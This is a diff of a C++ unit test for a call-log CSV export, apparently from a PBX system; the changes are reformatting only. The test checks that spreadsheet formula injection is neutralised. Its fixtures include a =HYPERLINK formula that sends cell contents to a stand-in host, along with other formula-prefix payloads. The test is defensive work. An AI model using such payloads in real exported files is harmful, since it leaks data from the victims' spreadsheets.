@@ -282,11 +282,12 @@ TEST(CallLogHandlerTest, ExportWritesQuotedCsvAndPacksIt) {
 
 TEST(CallLogHandlerTest, ExportedCellsNeverReadAsFormulas) {
     ExportHost e;
-    e.host.scriptCalls({call(1, 3, "2024-05-01", "10:00:00", "1001", R"(=HYPERLINK("http://x.example/?"&A1,"Call back"))"),
-                        call(2, 3, "2024-05-01", "10:00:00", "+4930123"),
-                        call(3, 3, "2024-05-01", "10:00:00", "*21#", "", "@sip", "-pbx"),
-                        call(4, 3, "2024-05-01", "10:00:00", "1004", "+49 30 123", "\tx", "+"),
-                        call(5, 3, "2024-05-01", "10:00:00", "1005", "\r=1", "-", "a=1")});
+    e.host.scriptCalls(
+        {call(1, 3, "2024-05-01", "10:00:00", "1001", R"(=HYPERLINK("http://x.example/?"&A1,"Call back"))"),
+         call(2, 3, "2024-05-01", "10:00:00", "+4930123"),
+         call(3, 3, "2024-05-01", "10:00:00", "*21#", "", "@sip", "-pbx"),
+         call(4, 3, "2024-05-01", "10:00:00", "1004", "+49 30 123", "\tx", "+"),
+         call(5, 3, "2024-05-01", "10:00:00", "1005", "\r=1", "-", "a=1")});
     const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
     EXPECT_EQ(answer("export", "OK", 0, R"({ "url": "http://192.0.2.7/download/CallLog.tgz" })"), run.text);
     EXPECT_EQ(std::string(kHeader) +
@@ -299,9 +300,10 @@ TEST(CallLogHandlerTest, ExportedCellsNeverReadAsFormulas) {
               readFile(e.csv()));
 
     const std::vector<std::pair<std::string, std::string>> cells = {
-        {"", ""},           {"=1+2", "'=1+2"},  {"+", "+"},         {"+1*2#", "+1*2#"},
-        {"+1 2", "'+1 2"},  {"-1", "'-1"},      {"@A1", "'@A1"},    {"\t", "'\t"},
-        {"\r\n", "\"'\r\n\""}, {"a=b", "a=b"},  {"=a,b", "\"'=a,b\""}, {"#1", "#1"},
+        {"", ""},           {"=1+2", "'=1+2"},     {"+", "+"},
+        {"+1*2#", "+1*2#"}, {"+1 2", "'+1 2"},     {"-1", "'-1"},
+        {"@A1", "'@A1"},    {"\t", "'\t"},         {"\r\n", "\"'\r\n\""},
+        {"a=b", "a=b"},     {"=a,b", "\"'=a,b\""}, {"#1", "#1"},
     };
     for (const auto& cell : cells) {
         std::string out;
